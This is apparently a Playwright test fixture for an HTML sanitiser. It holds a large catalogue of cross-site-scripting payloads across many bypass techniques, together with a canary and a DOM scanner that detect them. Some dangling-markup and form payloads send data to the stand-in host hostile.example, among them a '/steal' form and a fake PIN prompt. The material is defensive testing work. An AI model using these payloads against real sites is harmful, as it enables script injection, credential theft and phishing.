/**
 * Hostile HTML for the browser tests: markup that tries to run script when it reaches the page,
 * by every road a browser offers. Each payload, if it ever ran, calls `__canary(id)` (installed
 * by `installCanary`; some spell the call encoded); the few that would rather carry the page
 * away (dangling markup, a foreign base address, forms) point at hostile.example instead. Every
 * element a payload brings carries the `data-hostile` attribute, so a page can be searched for
 * anything the payload left behind.
 *
 * The payloads are written as functions of the canary call (`__canary('id')`), so each one
 * reports its own id.
 */
import type { Page } from '@playwright/test';

export interface Payload {
  id: string;
  /** what the payload tries */
  kind: string;
  html: string;
}

/** The attribute every payload element carries. */
export const MARK = 'data-hostile';

type Maker = (call: string, id: string) => string;

const entities = (text: string) => [...text].map((ch) => `&#${ch.charCodeAt(0)};`).join('');
const hexEntities = (text: string) => [...text].map((ch) => `&#x${ch.charCodeAt(0).toString(16)};`).join('');
const b64 = (text: string) => Buffer.from(text).toString('base64');

/** Payloads by the road they try; ids are the group's prefix and a running number. */
const GROUPS: Record<string, Maker[]> = {
  // script elements in their many spellings
  script: [
    (c) => `<script ${MARK}>${c}</script>`,
    (c) => `<SCRIPT ${MARK}>${c}</SCRIPT>`,
    (c) => `<script ${MARK} src="data:text/javascript,${encodeURIComponent(c)}"></script>`,
    (c) => `<script/${MARK}>${c}</script>`,
    (c) => `<scr<script ${MARK}>ipt ${MARK}>${c}</scr</script>ipt>`,
    (c) => `<<script ${MARK}>${c};//<</script>`,
    (c) => `<script ${MARK} type="module">${c}</script>`,
    (c) => `<svg ${MARK}><script>${c}</script></svg>`,
    (c) => `<svg ${MARK}><script href="data:text/javascript,${encodeURIComponent(c)}"/></svg>`,
    (c) => `<math ${MARK}><script>${c}</script></math>`,
    (c) => `<script ${MARK}\n>${c}</script\n>`,
    (c) => `<div ${MARK}><script>${c}</script></div>`,
  ],
  // event handlers on elements that fire them on their own
  handler: [
    (c) => `<img ${MARK} src=x onerror="${c}">`,
    (c) => `<IMG ${MARK} SRC=x ONERROR="${c}">`,
    (c) => `<img ${MARK} src=x onerror\n="${c}">`,
    (c) => `<img/${MARK}/src=x/onerror="${c}">`,
    (c) => `<img ${MARK} src=x onerror="${entities(c)}">`,
    (c) => `<svg ${MARK} onload="${c}"></svg>`,
    (c) => `<svg/${MARK}/onload="${c}">`,
    (c) => `<body ${MARK} onload="${c}">`,
    (c) => `<details ${MARK} open ontoggle="${c}"><summary>x</summary></details>`,
    (c) => `<video ${MARK} src=x onerror="${c}"></video>`,
    (c) => `<video ${MARK}><source ${MARK} src=x onerror="${c}"></video>`,
    (c) => `<audio ${MARK} src=x onerror="${c}"></audio>`,
    (c) => `<input ${MARK} autofocus onfocus="${c}">`,
    (c) => `<select ${MARK} autofocus onfocus="${c}"></select>`,
    (c) => `<textarea ${MARK} autofocus onfocus="${c}"></textarea>`,
    (c) => `<div ${MARK} tabindex=1 autofocus onfocus="${c}">x</div>`,
    (c) => `<iframe ${MARK} onload="${c}"></iframe>`,
    (c) => `<object ${MARK} data=x onerror="${c}"></object>`,
    (c) => `<style ${MARK} onload="${c}"></style>`,
    (c) => `<link ${MARK} rel=stylesheet href=x onerror="${c}">`,
    (c) => `<input ${MARK} type=image src=x onerror="${c}">`,
    (c) => `<marquee ${MARK} onstart="${c}">x</marquee>`,
    (c) => `<svg ${MARK}><animate onbegin="${c}" attributeName=x dur=1s></svg>`,
    (c) => `<svg ${MARK}><set onbegin="${c}" attributeName=x to=1></svg>`,
    (c) => `<div ${MARK} style="position:fixed;inset:0" onmouseover="${c}" onpointermove="${c}">x</div>`,
    (c) => `<a ${MARK} href="#" onclick="${c}">x</a>`,
    (c) => `<img ${MARK} src="x:${c}" onerror="eval(src.slice(2))">`,
    (c) => `<image ${MARK} src=x onerror="${c}">`,
    (c) => `<body ${MARK} onpageshow="${c}">`,
    (c) => `<img ${MARK} src=x onerror=${c}>`,
  ],
  // javascript: addresses in every attribute that takes one
  jsurl: [
    (c) => `<a ${MARK} href="javascript:${c}">x</a>`,
    (c) => `<a ${MARK} href="JaVaScRiPt:${c}">x</a>`,
    (c) => `<a ${MARK} href="${entities('javascript:')}${c}">x</a>`,
    (c) => `<a ${MARK} href="${hexEntities('javascript')}&colon;${c}">x</a>`,
    (c) => `<a ${MARK} href="java&#x09;script:${c}">x</a>`,
    (c) => `<a ${MARK} href="java\nscript:${c}">x</a>`,
    (c) => `<a ${MARK} href="&#14; javascript:${c}">x</a>`,
    (c) => `<a ${MARK} href=" javascript:${c}">x</a>`,
    (c) => `<a ${MARK} href="javascript&#58;${c}">x</a>`,
    (c) => `<a ${MARK} href="javascript://%0a${c}">x</a>`,
    (c) => `<a ${MARK} href="vbscript:${c}">x</a>`,
    (c) => `<map ${MARK} name=m><area ${MARK} href="javascript:${c}" shape=rect coords=0,0,9,9></map>`,
    (c) => `<form ${MARK} action="javascript:${c}"><button ${MARK}>x</button></form>`,
    (c) => `<form ${MARK}><button ${MARK} formaction="javascript:${c}">x</button></form>`,
    (c) => `<iframe ${MARK} src="javascript:${c}"></iframe>`,
    (c) => `<iframe ${MARK} src="JaVaScRiPt:${c}"></iframe>`,
    (c) => `<object ${MARK} data="javascript:${c}"></object>`,
    (c) => `<embed ${MARK} src="javascript:${c}">`,
    (c) => `<a ${MARK} href="data:text/html;base64,${b64(`<script>${c}</script>`)}">x</a>`,
    (c) => `<iframe ${MARK} src="data:text/html,${encodeURIComponent(`<script>${c}</script>`)}"></iframe>`,
    (c) =>
      `<embed ${MARK} src="data:image/svg+xml;base64,${b64(`<svg xmlns="http://www.w3.org/2000/svg" onload="${c}"/>`)}">`,
    (c) => `<video ${MARK} poster="javascript:${c}"></video>`,
    (c) => `<table ${MARK} background="javascript:${c}"><tr><td>x</td></tr></table>`,
    (c) => `<math ${MARK} href="javascript:${c}">x</math>`,
    (c) => `<img ${MARK} srcset="javascript:${c} 1x">`,
    (c) => `<a ${MARK} href="&#x6A;&#x61;&#x76;&#x61;&#x73;&#x63;&#x72;&#x69;&#x70;&#x74;&#x3A;${c}">x</a>`,
  ],
  // frames with content of their own, page-wide redirections and imports
  frame: [
    (c) => `<iframe ${MARK} srcdoc="<script>parent.${c}</script>"></iframe>`,
    (c) => `<iframe ${MARK} srcdoc="&lt;img src=x onerror=&quot;parent.${c}&quot;&gt;"></iframe>`,
    (c) => `<iframe ${MARK} src="https://example.org/" srcdoc="<script>parent.${c}</script>"></iframe>`,
    (c) => `<meta ${MARK} http-equiv="refresh" content="0;url=javascript:${c}">`,
    (c) =>
      `<meta ${MARK} http-equiv="refresh" content="0; url=data:text/html,${encodeURIComponent(`<script>${c}</script>`)}">`,
    (c) => `<base ${MARK} href="javascript:${c}//">`,
    () => `<base ${MARK} href="https://hostile.example/">`,
    (c) => `<link ${MARK} rel=import href="data:text/html,${encodeURIComponent(`<script>${c}</script>`)}">`,
    (c) => `<frameset ${MARK} onload="${c}"><frame ${MARK} src="javascript:${c}"></frameset>`,
  ],
  // style sheets and style attributes that try to reach script
  style: [
    (c) => `<style ${MARK}>@import 'javascript:${c}';</style>`,
    (c) => `<style ${MARK}>body{background:url("javascript:${c}")}</style>`,
    (c) => `<div ${MARK} style="background:url(javascript:${c})">x</div>`,
    (c) => `<div ${MARK} style="width:expression(${c})">x</div>`,
    (c) => `<style ${MARK}>*{x:expression(${c})}</style>`,
    (c) => `<link ${MARK} rel=stylesheet href="javascript:${c}">`,
    (c) => `<div ${MARK} style="behavior:url(javascript:${c})">x</div>`,
  ],
  // SVG's own roads
  svg: [
    (c) => `<svg ${MARK}><a xlink:href="javascript:${c}"><text x=20 y=20>x</text></a></svg>`,
    (c) =>
      `<svg ${MARK}><a><animate attributeName=href values="javascript:${c}"/><text x=20 y=20>x</text></a></svg>`,
    (c) => `<svg ${MARK}><a><set attributeName=href to="javascript:${c}"/><text x=20 y=20>x</text></a></svg>`,
    (c) =>
      `<svg ${MARK}><use href="data:image/svg+xml;base64,${b64(`<svg id="x" xmlns="http://www.w3.org/2000/svg"><image href="1" onerror="${c}"/></svg>`)}#x"/></svg>`,
    (c) => `<svg ${MARK}><foreignObject><img ${MARK} src=x onerror="${c}"></foreignObject></svg>`,
    (c) =>
      `<svg ${MARK}><foreignObject><iframe ${MARK} srcdoc="<script>parent.${c}</script>"></iframe></foreignObject></svg>`,
    (c) => `<svg ${MARK}><image href=x onerror="${c}"/></svg>`,
    (c) => `<svg ${MARK}><style><img ${MARK} src=x onerror="${c}"></style></svg>`,
    (c) => `<svg ${MARK}></p><style><a id="</style><img ${MARK} src=1 onerror=${c}>">`,
    (c) =>
      `<svg ${MARK}><handler xmlns:ev="http://www.w3.org/2001/xml-events" ev:event="load">${c}</handler></svg>`,
    (c) => `<svg ${MARK}><p><style><g title="</style><img ${MARK} src=x onerror=${c}>">`,
  ],
  // MathML's own roads
  mathml: [
    (c) => `<math ${MARK}><maction actiontype="statusline#" xlink:href="javascript:${c}">x</maction></math>`,
    (c) =>
      `<math ${MARK}><annotation-xml encoding="text/html"><img ${MARK} src=x onerror="${c}"></annotation-xml></math>`,
    (c) =>
      `<math ${MARK}><mtext><table><mglyph><style><!--</style><img ${MARK} title="--&gt;&lt;/mglyph&gt;&lt;img&Tab;src=1&Tab;onerror=${c}&gt;">`,
    (c) =>
      `<form ${MARK}><math><mtext></form><form ${MARK}><mglyph><style></math><img ${MARK} src onerror=${c}>`,
    (c) => `<math ${MARK}><mi xlink:href="data:x,<script>${c}</script>">x</mi></math>`,
    (c) =>
      `<math ${MARK}><annotation-xml encoding="text/html"><svg><style><img ${MARK} src=x onerror="${c}"></style></svg></annotation-xml></math>`,
  ],
  // markup that changes meaning when it is parsed a second time (mutation XSS)
  mutation: [
    (c) => `<noscript ${MARK}><p title="</noscript><img ${MARK} src=x onerror=${c}>">`,
    (c) => `<style ${MARK}><img ${MARK} src=x onerror="${c}"></style>`,
    (c) => `<title ${MARK}><img ${MARK} src=x onerror="${c}"></title>`,
    (c) => `<textarea ${MARK}><img ${MARK} src=x onerror="${c}"></textarea>`,
    (c) => `<template ${MARK}><img ${MARK} src=x onerror="${c}"></template>`,
    (c) => `<!--<img src="--><img ${MARK} src=x onerror="${c}">">`,
    (c) => `<![CDATA[><img ${MARK} src=x onerror="${c}">]]>`,
    (c) => `<svg ${MARK}><![CDATA[><img ${MARK} src=x onerror="${c}">]]></svg>`,
    (c) => `<xmp ${MARK}><img ${MARK} src=x onerror="${c}"></xmp>`,
    (c) => `<noembed ${MARK}><img ${MARK} src=x onerror="${c}"></noembed>`,
    (c) => `<noframes ${MARK}><img ${MARK} src=x onerror="${c}"></noframes>`,
    (c) => `<a ${MARK} title="a</textarea><img ${MARK} src=x onerror=${c}>">x</a>`,
    (c) => `<select ${MARK}><template><style><img ${MARK} src=x onerror="${c}"></style></template></select>`,
    (c) => `<table ${MARK}><td><style></table><img ${MARK} src=x onerror="${c}"></style>`,
    (c) => `<img ${MARK} name="createElement" src=x onerror="${c}"><form ${MARK} name="body"></form>`,
    (c) =>
      `<form ${MARK} id="attributes"><input ${MARK} name="onerror" value="${c}"></form><img ${MARK} src=x>`,
    (c) => `<?xml-stylesheet ><img ${MARK} src=x onerror="${c}">?>`,
    (c) => `<plaintext ${MARK}><img ${MARK} src=x onerror="${c}">`,
  ],
  // declarative shadow roots and slots
  shadow: [
    (c) => `<div ${MARK}><template shadowrootmode=open><img ${MARK} src=x onerror="${c}"></template></div>`,
    (c) =>
      `<div ${MARK}><template shadowrootmode="open"><slot></slot><script>${c}</script></template>x</div>`,
    (c) => `<div ${MARK}><template shadowroot=open><img ${MARK} src=x onerror="${c}"></template></div>`,
    (c) => `<div ${MARK}><template shadowrootmode=closed><svg onload="${c}"></svg></template></div>`,
    (c) => `<div ${MARK}><span ${MARK} slot="end" onclick="${c}">x</span></div>`,
  ],
  // unclosed markup that would carry the rest of the page away
  dangling: [
    () => `<img ${MARK} src='https://hostile.example/?`,
    () => `<a ${MARK} href="https://hostile.example/?`,
    () => `<base ${MARK} target='`,
    () => `<form ${MARK} action="https://hostile.example/steal"><button ${MARK}>Sign in</button>`,
    () => `<input ${MARK} name="pin" placeholder="Enter your PIN again">`,
    (c) => `<textarea ${MARK}>${c}`,
  ],
  // quotes and closing tags that try to leave the place the text is put in
  breakout: [
    (c) => `"><img ${MARK} src=x onerror="${c}">`,
    (c) => `'><svg ${MARK} onload=${c}>`,
    (c) => `"></span><script ${MARK}>${c}</script>`,
    (c) => `</div></div><img ${MARK} src=x onerror="${c}">`,
    (c) => `--><img ${MARK} src=x onerror="${c}">`,
    (c) => `]]><img ${MARK} src=x onerror="${c}">`,
    (c) => `</textarea><img ${MARK} src=x onerror="${c}">`,
    (c) => `</title><img ${MARK} src=x onerror="${c}">`,
    (c) => `</style><img ${MARK} src=x onerror="${c}">`,
    (c) => `</noscript><img ${MARK} src=x onerror="${c}">`,
    (c) => `</script><img ${MARK} src=x onerror="${c}">`,
    (c) => `" autofocus onfocus="${c}" x="`,
    (c) => `' onmouseover='${c}' x='`,
    (c) => `\`><img ${MARK} src=x onerror=${c}>`,
  ],
  // the template syntax of the toolkits, in case text is ever compiled as a template
  template: [
    (c) => `{{constructor.constructor("${c}")()}}`,
    (c) => `{{ $el.ownerDocument.defaultView.${c} }}`,
    (c) => `<div ${MARK} v-html="'<img src=x onerror=${c}>'"></div>`,
    (c) => `<div ${MARK} v-if="${c}">x</div>`,
    (c) => `<div ${MARK} :title="${c}">x</div>`,
    (c) => `<img ${MARK} src=x v-on:error="${c}" @error="${c}">`,
    (c) => `\${${c}}`,
    (c) => `<component ${MARK} :is="'script'">${c}</component>`,
    (c) => `{{$on.constructor("${c}")()}}`,
    (c) => `<div ${MARK} v-bind:innerHTML="'<img src=x onerror=${c}>'"></div>`,
  ],
};

/** Every payload, with its id baked into its canary call. */
export const PAYLOADS: readonly Payload[] = Object.entries(GROUPS).flatMap(([kind, makers]) =>
  makers.map((make, i) => {
    const id = `${kind}-${i + 1}`;
    return { id, kind, html: make(`__canary('${id}')`, id) };
  }),
);

/**
 * Harmless formatting that operator rich text may use, and that must survive the sanitiser;
 * each sample carries `data-benign` for finding it again.
 */
export const BENIGN = {
  bold: '<b data-benign="bold">Bold words</b>',
  link: '<a data-benign="link" href="https://www.orlo.example/news">the news page</a>',
  image: '<img data-benign="image" src="https://www.orlo.example/logo.png" alt="Logo">',
  table: '<table data-benign="table"><tr><th>Day</th><td>Monday</td></tr></table>',
  list: '<ul data-benign="list"><li>First</li><li>Second</li></ul>',
  frame: '<iframe data-benign="frame" src="https://www.orlo.example/embed/video" allowfullscreen></iframe>',
} as const;

export const BENIGN_HTML = Object.values(BENIGN).join('');

export interface CanaryHit {
  id: string;
  via: string;
  frame: string;
}

/**
 * Installs the canary in every frame of the page before any of its scripts run: `__canary`
 * records a hit, and so do alert, confirm, prompt, print and window.open. Each hit is kept in the
 * top window where that is reachable, and always written to the console (frames of another
 * origin cannot reach the top window).
 */
export async function installCanary(page: Page): Promise<() => Promise<CanaryHit[]>> {
  const fromConsole: CanaryHit[] = [];
  page.on('console', (msg) => {
    const m = /^__canary_hit (\S+) (\S+) (.*)$/.exec(msg.text());
    if (m) fromConsole.push({ id: m[1], via: m[2], frame: m[3] });
  });
  page.on('dialog', (dialog) => {
    fromConsole.push({ id: dialog.message(), via: `dialog:${dialog.type()}`, frame: page.url() });
    void dialog.dismiss().catch(() => undefined);
  });
  page.on('popup', (popup) => fromConsole.push({ id: popup.url(), via: 'popup', frame: page.url() }));
  // the in-page steps scan with this (the page's security policy allows no code made from text)
  await page.addInitScript(`window.__scanPage = ${scanPage.toString()};`);
  await page.addInitScript(() => {
    type Hit = { id: string; via: string; frame: string };
    const w = window as unknown as Record<string, unknown>;
    const log = console.log.bind(console);
    const record = (id: unknown, via: string) => {
      const hit: Hit = { id: String(id), via, frame: String(location.href).slice(0, 80) };
      try {
        const top = window.top as unknown as { __canaryHits?: Hit[] };
        (top.__canaryHits ??= []).push(hit);
      } catch {
        // another origin: the console line below is all there is
      }
      log(`__canary_hit ${hit.id} ${hit.via} ${hit.frame}`);
    };
    w.__canaryHits ??= [];
    w.__canary = (id: unknown) => record(id, 'canary');
    w.alert = (m: unknown) => record(m, 'alert');
    w.confirm = (m: unknown) => (record(m, 'confirm'), false);
    w.prompt = (m: unknown) => (record(m, 'prompt'), null);
    w.print = () => record('print', 'print');
    w.open = (u: unknown) => (record(u, 'open'), null);
  });
  return async () => {
    const inPage: CanaryHit[] = [];
    for (const frame of page.frames()) {
      const hits = await frame
        .evaluate(
          () =>
            (window as unknown as { __canaryHits?: { id: string; via: string; frame: string }[] })
              .__canaryHits ?? [],
        )
        .catch(() => []);
      inPage.push(...hits);
    }
    const seen = new Set<string>();
    return [...inPage, ...fromConsole].filter((h) => {
      const key = `${h.id} ${h.via}`;
      if (seen.has(key)) return false;
      seen.add(key);
      return true;
    });
  };
}

/** One thing found in the page that hostile markup would have put there. */
export interface Finding {
  what: string;
  where: string;
}

/**
 * Everything in the page's body (light DOM, open shadow roots, template contents and
 * same-origin frames) that can run script or that hostile markup brought along: script elements,
 * event handler attributes, javascript:/vbscript: addresses, data: addresses (except as an image
 * source), srcdoc, frames that are not http(s), objects, embeds, base, meta, declarative shadow
 * roots, form controls carrying the mark, marked elements positioned out of their place (over
 * the app's controls), CSS that calls script, and with `markedElements` any
 * element carrying the mark at all (typed text must never become markup). `root` (a selector)
 * narrows the search to the matching elements and what is inside them. Runs in the page.
 */
export function scanPage(opts: { markedElements: boolean; mark: string; root?: string }): Finding[] {
  const findings: Finding[] = [];
  // eslint-disable-next-line no-control-regex -- browsers skip these inside addresses
  const blanks = /[\u0000-\u0020\u00A0\u1680\u180E\u2000-\u2029\u205F\u3000]/g;
  const urlAttrs = new Set([
    'href',
    'src',
    'action',
    'formaction',
    'data',
    'xlink:href',
    'poster',
    'background',
    'srcset',
    'codebase',
    'dynsrc',
    'lowsrc',
    'ping',
    'cite',
    'longdesc',
    'manifest',
    'usemap',
    'to',
    'values',
    'from',
    'by',
  ]);
  const describe = (el: Element) => {
    const html = el.outerHTML;
    return html.length > 160 ? `${html.slice(0, 160)}…` : html;
  };
  const path = (el: Element): string => {
    const parts: string[] = [];
    for (let e: Element | null = el; e && parts.length < 4; e = e.parentElement) {
      parts.unshift(
        e.localName +
          (e.className && typeof e.className === 'string'
            ? `.${e.className.trim().split(/\s+/).slice(0, 2).join('.')}`
            : ''),
      );
    }
    return parts.join(' > ');
  };
  const check = (el: Element) => {
    const tag = el.localName;
    const add = (what: string) => findings.push({ what, where: `${path(el)}: ${describe(el)}` });
    if (tag === 'script') add('script element');
    if (['object', 'embed', 'applet', 'base', 'meta', 'frame', 'frameset', 'portal'].includes(tag))
      add(`${tag} element`);
    if (tag === 'link') add('link element');
    if (tag === 'template' && (el.hasAttribute('shadowrootmode') || el.hasAttribute('shadowroot')))
      add('declarative shadow root');
    if (tag === 'iframe') {
      if (el.hasAttribute('srcdoc')) add('iframe with srcdoc');
      const src = (el.getAttribute('src') ?? '').replace(blanks, '');
      if (src && !/^https?:\/\//i.test(src)) add('iframe with a non-http source');
    }
    if (el.hasAttribute(opts.mark)) {
      const position =
        el.isConnected && el.ownerDocument.defaultView
          ? el.ownerDocument.defaultView.getComputedStyle(el).position
          : '';
      if (['fixed', 'absolute', 'sticky', 'relative'].includes(position))
        add(`element from the text placed ${position}, over the page`);
      if (opts.markedElements) add('element from typed text');
      else if (
        [
          'form',
          'input',
          'button',
          'select',
          'textarea',
          'style',
          'svg',
          'math',
          'noscript',
          'xmp',
          'plaintext',
        ].includes(tag)
      )
        add(`${tag} element from rich text`);
    }
    for (const attr of Array.from(el.attributes)) {
      const name = attr.name.toLowerCase();
      const value = attr.value.replace(blanks, '').toLowerCase();
      if (name.startsWith('on')) add(`event handler ${name}`);
      if (name === 'srcdoc') add('srcdoc attribute');
      if (/(?:java|vb)script:/.test(value) && (urlAttrs.has(name) || name === 'style'))
        add(`script address in ${name}`);
      if (name === 'style' && /expression\(|behavior:|-moz-binding/.test(value))
        add('script in a style attribute');
      if (
        urlAttrs.has(name) &&
        value.startsWith('data:') &&
        !(tag === 'img' && name === 'src' && value.startsWith('data:image/'))
      )
        add(`data: address in ${name}`);
      if ((name === 'action' || name === 'formaction') && el.hasAttribute(opts.mark))
        add(`${name} from rich text`);
    }
    if (tag === 'style' && /javascript:|expression\(/i.test(el.textContent ?? ''))
      add('script in a style sheet');
  };
  const walk = (root: ParentNode) => {
    for (const el of Array.from(root.querySelectorAll('*'))) {
      check(el);
      if (el.shadowRoot) walk(el.shadowRoot);
      if (el.localName === 'template') walk((el as HTMLTemplateElement).content);
      if (el.localName === 'iframe') {
        try {
          const doc = (el as HTMLIFrameElement).contentDocument;
          if (doc) walk(doc);
        } catch {
          // another origin
        }
      }
    }
  };
  const roots = opts.root ? Array.from(document.querySelectorAll(opts.root)) : [document.body];
  for (const root of roots) {
    check(root);
    walk(root);
  }
  return findings;
}

export interface TypedResult {
  /** what the input shows afterwards */
  value: string;
  /** the submit control was enabled and pressed */
  submitted: boolean;
  /** elements matching `count` inside `root` afterwards */
  counted: number;
  findings: Finding[];
}

/**
 * Types `text` into an input as a paste does (the value, then an input event), presses
 * `submit` when it is enabled, waits until the API calls this caused are answered, then scans
 * `root`. Runs in the page (needs the request counter of the test's init script and the scan
 * that `installCanary` installs).
 */
export async function typeInPage(opts: {
  input: string;
  text: string;
  submit?: string;
  root: string;
  count?: string;
  mark: string;
}): Promise<TypedResult> {
  const w = window as unknown as { __pendingApi?: number; __startedApi?: number };
  const sleep = (ms: number) => new Promise((resolve) => setTimeout(resolve, ms));
  const tick = () => sleep(0);
  /** Waits for the calls a step starts (a call may start a little after the step), then for their answers. */
  const settle = async (startedBefore: number) => {
    for (let i = 0; i < 10 && (w.__startedApi ?? 0) === startedBefore; i++) await sleep(10);
    for (let i = 0; i < 1000 && (w.__pendingApi ?? 0) > 0; i++) await sleep(10);
    await tick();
    await new Promise((resolve) => requestAnimationFrame(() => resolve(undefined)));
  };
  const input = document.querySelector<HTMLInputElement>(opts.input);
  if (!input) throw new Error(`no input ${opts.input}`);
  input.focus();
  input.value = opts.text;
  input.dispatchEvent(
    new InputEvent('input', { bubbles: true, composed: true, inputType: 'insertFromPaste', data: opts.text }),
  );
  await tick();
  let submitted = false;
  const startedBefore = w.__startedApi ?? 0;
  const button = opts.submit
    ? document.querySelector<HTMLElement & { disabled?: boolean }>(opts.submit)
    : null;
  if (button && !button.disabled) {
    button.click();
    submitted = true;
    await settle(startedBefore);
  } else {
    await tick();
  }
  const scan = (window as unknown as { __scanPage: typeof scanPage }).__scanPage;
  const counted = opts.count ? document.querySelectorAll(`${opts.root} ${opts.count}`).length : 0;
  return {
    value: input.value,
    submitted,
    counted,
    findings: scan({ markedElements: true, mark: opts.mark, root: opts.root }),
  };
}
